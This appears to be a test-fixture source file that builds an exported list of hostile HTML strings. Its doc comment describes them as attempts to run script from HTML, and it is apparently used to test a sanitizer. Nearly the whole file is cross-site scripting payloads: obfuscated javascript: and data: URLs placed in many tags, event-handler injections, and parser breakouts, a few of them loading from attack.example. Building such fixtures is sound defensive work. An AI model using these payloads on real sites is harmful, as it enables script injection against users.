const urls = [
  'javascript:attack()',
  ' JaVaScRiPt:attack()',
  'java\tscript:attack()',
  'java\nscript:attack()',
  '\u0001javascript:attack()',
  'java&#10;script:attack()',
  '&#106;avascript:attack()',
  '&#x6A&#x61vascript:attack()',
  'javascript&colon;attack()',
  'javascript://a.example/%0Aattack()',
  'vbscript:attack()',
  'data:text/html,<script>attack()</script>',
  'data:text/html;base64,PHNjcmlwdD5hdHRhY2soKTwvc2NyaXB0Pg==',
  'data:image/svg+xml,<svg onload=attack() xmlns="http://www.w3.org/2000/svg"/>',
].map((url) => url.replaceAll('"', '&quot;'));

const urlPlaces = [
  '<a href="#">text</a>',
  '<area href="#">',
  '<base href="#">',
  '<button formaction="#">text</button>',
  '<embed src="#">',
  '<form action="#"><input type="submit"></form>',
  '<iframe src="#"></iframe>',
  '<img src="#">',
  '<link rel="stylesheet" href="#">',
  '<math href="#">text</math>',
  '<meta http-equiv="refresh" content="0;url=#">',
  '<object data="#"></object>',
  '<svg><a xlink:href="#"><text y="9">text</text></a></svg>',
  '<svg><use href="#"></use></svg>',
  '<table background="#"><tr><td>text</td></tr></table>',
];

const others = `
<script>attack()</script>
<SCRIPT SRC=//attack.example/a.js></SCRIPT>
<scr<script>ipt>attack()</scr</script>ipt>
<<script>attack();//<</script>
<script/x>attack()</script >
<svg><script>attack&lpar;)</script></svg>
<svg><script href="data:,attack()"></script></svg>
<svg/onload=attack()>
<svg><animate attributeName=href values=javascript:attack() /><a id=x><text y=9>text</text></a></svg>
<svg><set attributeName=onload to=attack() /></svg>
<svg><foreignObject><iframe srcdoc="<script>attack()</script>"></iframe></foreignObject></svg>
<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=x onerror=attack()&gt;">
<math><annotation-xml encoding="text/html"><img src=x onerror=attack()></annotation-xml></math>
<img src=x onerror=attack()>
<img src=x onerror='attack()'>
<img/src=x/onerror=attack()>
<img src=x onerror
=attack()>
<img src="x" title="a>b" onerror="attack()">
<img """><script>attack()</script>">
<IMG SRC=x OnErRoR=attack()>
<img src=x:x onerror=attack() x="
<body onload=attack()>
<input autofocus onfocus=attack()>
<select autofocus onfocus=attack()></select>
<details open ontoggle=attack()>text</details>
<video><source onerror=attack()></video>
<video poster=javascript:attack()></video>
<audio src=x onerror=attack()></audio>
<marquee onstart=attack()>text</marquee>
<p onmouseover=attack()>text</p>
<p style="animation:x" onanimationstart=attack()>text</p>
<div contenteditable onblur=attack()>text</div>
<div style="width:expression(attack())">text</div>
<div style="background:url(javascript:attack())">text</div>
<style>@import 'javascript:attack()';</style>
<style>*{background:url('javascript:attack()')}</style>
<style><img src="</style><img src=x onerror=attack()>">
<title><img src="</title><img src=x onerror=attack()>">
<textarea><img src="</textarea><img src=x onerror=attack()>">
<noscript><p title="</noscript><img src=x onerror=attack()>">
<template><img src=x onerror=attack()></template>
<xmp><p title="</xmp><img src=x onerror=attack()>">
<!--><img src=x onerror=attack()>-->
<!-- --!><img src=x onerror=attack()>
<![CDATA[><img src=x onerror=attack()>]]>
<?xml version="1.0"?><script xmlns="http://www.w3.org/1999/xhtml">attack()</script>
<iframe srcdoc="&lt;script&gt;parent.attack()&lt;/script&gt;"></iframe>
<object type="text/html" data="//attack.example"></object>
<form id=x></form><button form=x formaction=javascript:attack()>text</button>
<a href="#" ping="//attack.example" onclick=attack()>text</a>
<table><td><a href=javascript:attack()>text</table>
<x onclick=attack() tabindex=1 id=x>text</x>
`.trim();

/** Attempts to run a script from HTML. */
export const hostileHtml: readonly string[] = [
  ...urlPlaces.flatMap((place) => urls.map((url) => place.replace('#', () => url))),
  ...others.split(/\n(?=<)/),
];
